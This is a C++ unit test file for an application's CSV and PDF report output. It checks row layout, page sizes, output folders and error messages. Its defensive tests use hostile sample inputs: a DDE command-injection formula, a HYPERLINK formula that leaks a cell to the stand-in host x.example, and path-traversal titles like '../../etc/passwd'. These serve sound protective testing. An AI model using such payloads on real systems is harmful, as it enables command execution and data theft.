// The CSV and PDF files made from a print-command file, the folders they go to and the names made from
// report titles.
#include "PrintFileFixture.h"

#include "common/Globals.h"
#include "platform/files/AnsiText.h"
#include "platform/files/FileError.h"
#include "platform/files/FileOps.h"
#include "platform/os/Folders.h"
#include "reportout/CsvOutput.h"
#include "reportout/OutputFolders.h"
#include "reportout/PdfOutput.h"

#include <QDir>
#include <QFile>

using namespace reportouttest;
using namespace testsupport;

namespace {

// Gives the tests one print-command file in the user's folder to write, and a short way from
// records to CSV text: csvOf writes the records to that file, converts it and reads the result
// back. The PDF tests write the same file and pass it to the PDF functions. It does not exist
// until a test writes it, which the missing-file case relies on.
class OutputFilesTest : public TolvaneTest
{
protected:
    QString printFile() const { return userFolder() + QStringLiteral("/PriTemp.fso"); }
    QString csvOf(const QStringList &records)
    {
        writePrintFile(printFile(), records);
        const QString csv = userFolder() + QStringLiteral("/out.csv");
        reportout::writeCsvFile(printFile(), csv);
        // Latin-1 turns each byte into one character, so the comparisons see the line endings and
        // control characters just as they were written.
        return QString::fromLatin1(platform::files::readFile(csv));
    }
};

TEST_F(OutputFilesTest, CsvRowsFollowTheVerticalPositionsOfTheCells)
{
    struct Case
    {
        const char *what;
        QList<std::pair<int, QString>> cells; // y, text
        QString csv;
    };
    const QString a = QStringLiteral("a"), b = QStringLiteral("b"), c = QStringLiteral("c");
    // A gap of up to 20 twips, up or down, keeps a cell in the row. The comparison is with the
    // cell before, not with the first of the row: 500, 515 and 530 are 15 apart and stay together,
    // though the last is 30 from the first. A previous position of 0 is the exception, so 300
    // still joins it.
    const Case cases[] = {
        {"20 twips apart stay in one row", {{500, a}, {520, b}}, QStringLiteral("\"a\",\"b\"\r\n")},
        {"21 twips apart start a new row", {{500, a}, {521, b}}, QStringLiteral("\"a\"\r\n\"b\"\r\n")},
        {"upwards counts the same", {{521, a}, {500, b}}, QStringLiteral("\"a\"\r\n\"b\"\r\n")},
        {"20 upwards stays", {{520, a}, {500, b}}, QStringLiteral("\"a\",\"b\"\r\n")},
        {"a cell after one at 0 joins its row",
         {{0, a}, {300, b}, {300, c}},
         QStringLiteral("\"a\",\"b\",\"c\"\r\n")},
        {"each cell is compared with the one before",
         {{500, a}, {515, b}, {530, c}},
         QStringLiteral("\"a\",\"b\",\"c\"\r\n")},
        {"quotes become apostrophes, blanks stay",
         {{500, QStringLiteral(" the \"best\" ")}, {500, QString()}},
         QStringLiteral("\" the 'best' \",\"\"\r\n")},
    };
    for (const Case &k : cases) {
        QStringList records{setUp()};
        // The ruled line after each text must neither make a cell nor count as the previous
        // position. If the line at 505 counted, a cell at 521 would be 16 away and would join the
        // row that it has to leave.
        for (const auto &[y, t] : k.cells)
            records << text(1, 250, y, t) << line(1, 250, y + 5, 100);
        EXPECT_EQ(csvOf(records), k.csv) << k.what;
    }
}

TEST_F(OutputFilesTest, CsvCellsThatASpreadsheetWouldRunAreWrittenAsText)
{
    struct Case
    {
        QString text;
        QString cell;
    };
    // The first character decides: an equals sign, plus, minus, at sign, tab, carriage return or
    // line feed puts an apostrophe in front, unless the whole text is a figure. So -12.50 stays as
    // it is, while -12.50 DR and -1.2.3 are marked. Double quotes inside the text become
    // apostrophes as well, separately from that mark.
    const Case cases[] = {
        {QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"),
         QStringLiteral("'=HYPERLINK('http://x.example/?'&A1,'Click')")},
        {QStringLiteral("+1+cmd|' /C calc'!A0"), QStringLiteral("'+1+cmd|' /C calc'!A0")},
        {QStringLiteral("@SUM(A1:A9)"), QStringLiteral("'@SUM(A1:A9)")},
        {QStringLiteral("-2+3"), QStringLiteral("'-2+3")},
        {QStringLiteral("-A1"), QStringLiteral("'-A1")},
        {QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
        {QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1")},
        {QStringLiteral("\n=1+1"), QStringLiteral("'\n=1+1")},
        {QStringLiteral("-"), QStringLiteral("'-")},
        {QStringLiteral("=========="), QStringLiteral("'==========")},
        {QStringLiteral("-12.50 DR"), QStringLiteral("'-12.50 DR")},
        {QStringLiteral("-1.2.3"), QStringLiteral("'-1.2.3")},
        // Figures stay figures.
        {QStringLiteral("-12.50"), QStringLiteral("-12.50")},
        {QStringLiteral("-1,900.00"), QStringLiteral("-1,900.00")},
        {QStringLiteral("+12"), QStringLiteral("+12")},
        {QStringLiteral("-.5"), QStringLiteral("-.5")},
        {QStringLiteral("-5%"), QStringLiteral("-5%")},
        {QStringLiteral("164,000.00"), QStringLiteral("164,000.00")},
        // Nothing else changes.
        {QStringLiteral("Smith = Jones"), QStringLiteral("Smith = Jones")},
        {QStringLiteral(" =1+1"), QStringLiteral(" =1+1")},
        {QStringLiteral("'quoted"), QStringLiteral("'quoted")},
        {QString(), QString()},
    };
    // Each text is the only cell of its file, so the expected content is that cell in double
    // quotes and one line ending.
    for (const Case &c : cases)
        EXPECT_EQ(csvOf({setUp(), text(1, 250, 500, c.text)}),
                  QLatin1Char('"') + c.cell + QStringLiteral("\"\r\n"))
            << c.text.toStdString();
}

TEST_F(OutputFilesTest, CsvTakesOnlyCellsAndAnInvoiceGivesAnEmptyFile)
{
    // Both texts sit at the same position, and the one given the letter D leaves no cell. The row
    // therefore holds just the second text.
    EXPECT_EQ(csvOf({setUp(), text(1, 250, 500, QStringLiteral("shown only"), false, 8, QLatin1Char('D')),
                     text(1, 250, 500, QStringLiteral("cell"))}),
              QStringLiteral("\"cell\"\r\n"));
    // With no cell at all the file is still written but has no rows. Qt treats a null QString as
    // equal to an empty one, so the comparison holds.
    EXPECT_EQ(csvOf({setUp(), text(1, 250, 500, QStringLiteral("Invoice"), false, 10, QLatin1Char('D'))}),
              QString());
}

TEST_F(OutputFilesTest, SafeNamesStayInsideTheUsersFolder)
{
    struct Case
    {
        QString title;
        QString name;
    };
    // Replacement is one character for one: the six characters of ../../ become six underscores,
    // and the slash before passwd a seventh. An empty title becomes a single underscore, so that a
    // file name is left. Letters and signs outside ASCII are kept.
    const Case cases[] = {
        {QStringLiteral("Nominal Balances"), QStringLiteral("Nominal Balances")},
        {QStringLiteral("../../etc/passwd"), QStringLiteral("______etc_passwd")},
        {QStringLiteral("a\\b/c"), QStringLiteral("a_b_c")},
        {QStringLiteral(".hidden"), QStringLiteral("_hidden")},
        {QStringLiteral("tab\there"), QStringLiteral("tab_here")},
        {QString(), QStringLiteral("_")},
        {QStringLiteral("Balances – 2026 €"), QStringLiteral("Balances – 2026 €")},
    };
    for (const Case &c : cases)
        EXPECT_EQ(reportout::safeFileName(c.title), c.name) << c.title.toStdString();

    // The user name is treated like a title before it becomes a folder: the three characters of
    // ../ turn into three underscores.
    const QString folder = reportout::csvFolder(QStringLiteral("../JOHN"));
    EXPECT_EQ(folder, outputRoot() + QStringLiteral("/CSVs/___JOHN"));
    const QString file = reportout::fileInFolder(folder, QStringLiteral("../x"), QStringLiteral(".csv"));
    // Comparing the parent folder shows that the file lies directly in it, whatever its own name
    // has become.
    EXPECT_EQ(QFileInfo(file).absolutePath(), folder);
    // A leading Invoices or CreditNotes part stays a real sub-folder, with either kind of slash
    // after it. What follows is made into a plain name, so ../../x turns into six underscores and
    // an x instead of climbing out of the folder.
    EXPECT_EQ(
        reportout::pdfFilePath(QStringLiteral("JOHN"), QStringLiteral("Invoices\\ABC001001(12) Invoice")),
        outputRoot() + QStringLiteral("/PDFs/JOHN/Invoices/ABC001001(12) Invoice.pdf"));
    EXPECT_EQ(reportout::pdfFilePath(QStringLiteral("JOHN"), QStringLiteral("CreditNotes/../../x")),
              outputRoot() + QStringLiteral("/PDFs/JOHN/CreditNotes/______x.pdf"));
}

TEST_F(OutputFilesTest, CreateCsvReportWritesIntoTheUsersFolderAndSaysWhere)
{
    // Two texts at the same height, so they must come out as two cells of one row.
    writePrintFile(printFile(), {setUp(), text(1, 250, 500, QStringLiteral("1000")),
                                 text(1, 2000, 500, QStringLiteral("Office Bank"))});
    const QString expected = outputRoot() + QStringLiteral("/CSVs/JOHN/Nominal: Balances.csv");
    messages().answer(MsgResult::vbOK, QStringLiteral("Your CSV file is located at:-\n\n") + expected);
    reportout::CreateCSVReport(QStringLiteral("Nominal: Balances"), QStringLiteral("JOHN"), printFile());
    EXPECT_EQ(messages().last().title, QStringLiteral("Report"));
    EXPECT_EQ(messages().last().icon, MsgIcon::vbInformation);
    EXPECT_EQ(QString::fromLatin1(platform::files::readFile(expected)),
              QStringLiteral("\"1000\",\"Office Bank\"\r\n"));
}

TEST_F(OutputFilesTest, CsvFailuresAreToldAndLeaveTheOldFile)
{
    // A missing print-command file: the error's own text.
    messages().answer(MsgResult::vbOK);
    reportout::CreateCSVReport(QStringLiteral("R"), QStringLiteral("JOHN"), printFile());
    // The title tells the two failures apart: Warning without a full stop comes with an error's
    // own text, and Warning with a full stop comes with the advice about an opened file.
    EXPECT_EQ(messages().last().title, QStringLiteral("Warning"));
    EXPECT_EQ(messages().last().icon, MsgIcon::vbCritical);

    // A name taken by something that cannot be replaced (a folder; permissions do not stop every user).
    writePrintFile(printFile(), {setUp(), text(1, 250, 500, QStringLiteral("new"))});
    const QString folder = outputRoot() + QStringLiteral("/CSVs/JOHN");
    // The folder holds a file, so it is not empty and cannot simply be swapped for the new CSV.
    // Finding that file unchanged at the end shows that the failed attempt removed nothing.
    platform::files::makeFolder(folder + QStringLiteral("/R.csv"));
    platform::files::writeFileReplacing(folder + QStringLiteral("/R.csv/kept"), "old");
    messages().answer(MsgResult::vbOK, QStringLiteral("Unable to create the CSV file ") + folder +
                                           QStringLiteral("/R.csv\n\nMake sure the file is not opened"));
    reportout::CreateCSVReport(QStringLiteral("R"), QStringLiteral("JOHN"), printFile());
    EXPECT_EQ(messages().last().title, QStringLiteral("Warning."));
    EXPECT_EQ(platform::files::readFile(folder + QStringLiteral("/R.csv/kept")), QByteArray("old"));
}

TEST_F(OutputFilesTest, FolderChecksWarnOnlyForReports)
{
    // The output root is a file: nothing can be made under it.
    platform::files::writeFileReplacing(outputRoot() + QStringLiteral("/blocked"), "x");
    // From here the output root is a path to a plain file, so making a folder below it fails for a
    // user with full permissions too.
    platform::os::setOutputRoot(outputRoot() + QStringLiteral("/blocked"));
    messages().answer(MsgResult::vbOK, QStringLiteral("Unable to create the PDFs file folder. PDF option "
                                                      "unavailable.\n\nMake sure you have full permissions"));
    EXPECT_FALSE(reportout::Check_PDF_Folder(QStringLiteral("JOHN")));
    EXPECT_EQ(messages().last().title, QStringLiteral("Warning."));
    messages().answer(MsgResult::vbOK, QStringLiteral("Unable to create the CSVs file folder."));
    EXPECT_FALSE(reportout::Check_CSV_Folder(QStringLiteral("JOHN")));
    // No answer is queued for the invoice and credit note checks, as they report failure through
    // their result alone. The count of two messages at the end confirms that they stayed silent.
    EXPECT_FALSE(reportout::Check_Invoice_PDF_Folder(QStringLiteral("JOHN")));
    EXPECT_FALSE(reportout::Check_CreditNote_PDF_Folder(QStringLiteral("JOHN")));
    EXPECT_EQ(messages().messages().size(), 2);
}

TEST(PdfOutputTest, TwipsBecomePointsAt19AndAHalf)
{
    // Twips are divided by 19.5, so 1950 gives 100. Text is then moved down by 11 points, and a
    // line's start by the same 11 and also 3 to the right.
    EXPECT_EQ(reportout::pdfTextCorner(1950, 1950), QPointF(100, 111));
    EXPECT_EQ(reportout::pdfLineStart(1950, 1950), QPointF(103, 111));
    // A length is scaled without those shifts: 3900 / 19.5 = 200, and 0 stays 0.
    EXPECT_DOUBLE_EQ(reportout::pdfLength(3900), 200);
    EXPECT_DOUBLE_EQ(reportout::pdfLength(0), 0);
    // The shift is added after scaling, so the origin still lands 11 points down.
    EXPECT_EQ(reportout::pdfTextCorner(0, 0), QPointF(0, 11));
}

TEST_F(OutputFilesTest, PdfHasAPagePerPageNumberInTheSetUpsOrientation)
{
    struct Case
    {
        const char *what;
        QStringList records;
        int pages;
        QString size;
    };
    // Sizes are A4 in points, and landscape swaps the two sides. Without a set-up record the page
    // is upright. A new page starts when the number changes, not once for each number passed, so
    // records on pages 1 and 3 give two pages.
    const Case cases[] = {
        {"one page", pagedReport(1), 1, QStringLiteral("595 x 842")},
        {"three pages", pagedReport(3), 3, QStringLiteral("595 x 842")},
        {"landscape",
         {setUp(2), text(1, 250, 0, QStringLiteral("wide")), text(2, 250, 0, QStringLiteral("p2"))},
         2,
         QStringLiteral("842 x 595")},
        {"no set-up record", {text(1, 250, 0, QStringLiteral("upright"))}, 1, QStringLiteral("595 x 842")},
        {"a gap in the numbering adds one page",
         {setUp(), text(1, 250, 0, QStringLiteral("a")), text(3, 250, 0, QStringLiteral("b"))},
         2,
         QStringLiteral("595 x 842")},
    };
    // One path serves all the cases, so each run also has to replace the PDF of the case before.
    const QString pdf = userFolder() + QStringLiteral("/out.pdf");
    for (const Case &c : cases) {
        writePrintFile(printFile(), c.records);
        int pagesStarted = 0;
        reportout::writePdfFile(printFile(), pdf, QStringLiteral("T"), [&] { ++pagesStarted; });
        EXPECT_TRUE(qpdfChecks(pdf)) << c.what;
        EXPECT_EQ(pdfPages(pdf), c.pages) << c.what;
        EXPECT_EQ(pdfPageSize(pdf), c.size) << c.what;
        // The callback must run at least once for each page; further calls are accepted.
        EXPECT_GE(pagesStarted, c.pages) << c.what;
    }
}

TEST_F(OutputFilesTest, PdfTextComesOutInOrderAndEmptyTextDrawsNothing)
{
    // The empty text lies between the two lines and has a larger size, so the check covers a
    // record that has a font but nothing to draw.
    writePrintFile(printFile(),
                   {setUp(), text(1, 250, 0, QStringLiteral("First line"), true, 10),
                    text(1, 250, 400, QString(), false, 16), text(1, 250, 800, QStringLiteral("Second line")),
                    line(1, 250, 1000, 3000), text(2, 250, 0, QStringLiteral("Next page"))});
    const QString pdf = userFolder() + QStringLiteral("/out.pdf");
    // The document title holds characters outside ASCII, and the file must still pass the qpdf
    // check.
    reportout::writePdfFile(printFile(), pdf, QStringLiteral("Balances – €"));
    ASSERT_TRUE(qpdfChecks(pdf));
    const QString page1 = pdfText(pdf, 1);
    EXPECT_LT(page1.indexOf(QStringLiteral("First line")), page1.indexOf(QStringLiteral("Second line")));
    EXPECT_GE(page1.indexOf(QStringLiteral("First line")), 0);
    EXPECT_FALSE(page1.contains(QStringLiteral("Next page")));
    EXPECT_TRUE(pdfText(pdf, 2).contains(QStringLiteral("Next page")));
}

TEST_F(OutputFilesTest, CreatePdfReportOffersTheViewer)
{
    writePrintFile(printFile(), pagedReport(2));
    const QString expected = outputRoot() + QStringLiteral("/PDFs/JOHN/Balances.pdf");
    // Called for its effect as well as its result: the user's PDF folder has to exist before the
    // report is written into it.
    ASSERT_TRUE(reportout::Check_PDF_Folder(QStringLiteral("JOHN")));
    messages().answer(MsgResult::vbNo, QStringLiteral("Your PDF file is located at:-\n\n") + expected +
                                           QStringLiteral("\n\nDo you want to view the file now?"));
    reportout::CreatePDFReport(QStringLiteral("Balances"), QStringLiteral("JOHN"), printFile());
    // Answering No must leave the viewer unopened, though the file has been made.
    EXPECT_TRUE(openedUrls().empty());
    EXPECT_TRUE(qpdfChecks(expected));

    messages().answer(MsgResult::vbYes);
    // The second run writes over the first run's file and this time the viewer is accepted, so the
    // single opened address must come from this call.
    reportout::CreatePDFReport(QStringLiteral("Balances"), QStringLiteral("JOHN"), printFile());
    ASSERT_EQ(openedUrls().size(), 1u);
    EXPECT_EQ(openedUrls().front().toLocalFile(), expected);
}

TEST_F(OutputFilesTest, PdfFailuresAreToldAndLeaveNoBrokenFile)
{
    // An invoice title whose sub-folder was never made: the error's own text.
    writePrintFile(printFile(), pagedReport(1));
    // The user's own folder is made first, which leaves the missing Invoices sub-folder as the
    // cause of the failure.
    ASSERT_TRUE(reportout::Check_PDF_Folder(QStringLiteral("JOHN")));
    messages().answer(MsgResult::vbOK);
    reportout::CreatePDFReport(QStringLiteral("Invoices\\ABC001001(1) Invoice"), QStringLiteral("JOHN"),
                               printFile());
    EXPECT_EQ(messages().last().title, QStringLiteral("Warning"));

    // A bad number in the file: nothing half-written is left behind.
    writePrintFile(printFile(),
                   {setUp(), text(1, 250, 0, QStringLiteral("ok")),
                    QStringLiteral("T1    xx   0    0    0    8    0W") + QStringLiteral("bad ")});
    messages().answer(MsgResult::vbOK);
    reportout::CreatePDFReport(QStringLiteral("Bad"), QStringLiteral("JOHN"), printFile());
    EXPECT_EQ(messages().last().title, QStringLiteral("Warning"));
    EXPECT_TRUE(messages().last().text.contains(QStringLiteral("xx")));
    EXPECT_FALSE(QFile::exists(outputRoot() + QStringLiteral("/PDFs/JOHN/Bad.pdf")));
}

} // namespace
